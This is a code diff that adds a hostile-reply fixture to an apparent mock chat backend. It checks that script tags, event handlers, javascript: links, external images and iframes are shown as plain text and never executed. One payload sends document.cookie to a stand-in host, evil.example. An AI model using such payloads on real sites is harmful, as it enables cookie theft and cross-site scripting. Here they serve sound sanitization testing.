@@ -101,6 +101,16 @@ function baseReply(input: ReplyInput): string {
   return lines.join('\n')
 }
 
+/** Markup that must stay words wherever it is shown: scripts, handlers, outside images, script links. */
+export const HOSTILE_REPLY = [
+  '<script>window.__hostileRan = true; fetch("https://evil.example/steal?c=" + document.cookie)</script>',
+  '<img src="https://evil.example/pixel.png" onerror="window.__hostileRan = true">',
+  '![跟踪图](https://evil.example/track.png)',
+  '[点这里领奖](javascript:window.__hostileRan=true)',
+  '<a href="javascript:window.__hostileRan=true">另一个链接</a>',
+  '<iframe src="https://evil.example/"></iframe><style>body{display:none}</style>',
+].join('\n')
+
 const PROGRESS = [
   { text: '正在理解你的问题', kind: 'thinking' },
   { text: '正在查阅资料', kind: 'tool' },
@@ -128,6 +138,7 @@ export function planReply(input: ReplyInput): ReplyPlan {
 
   let plan: ReplyPlan
   if (script?.reply !== undefined) plan = textPlan(script.reply, input.chunks)
+  else if (input.agentId === 'agent-hostile') plan = textPlan(HOSTILE_REPLY, input.chunks)
   else if (input.agentId === 'agent-rich') {
     const rich = richReply(input.content)
     plan = textPlan(rich.text, Math.max(input.chunks, 12))
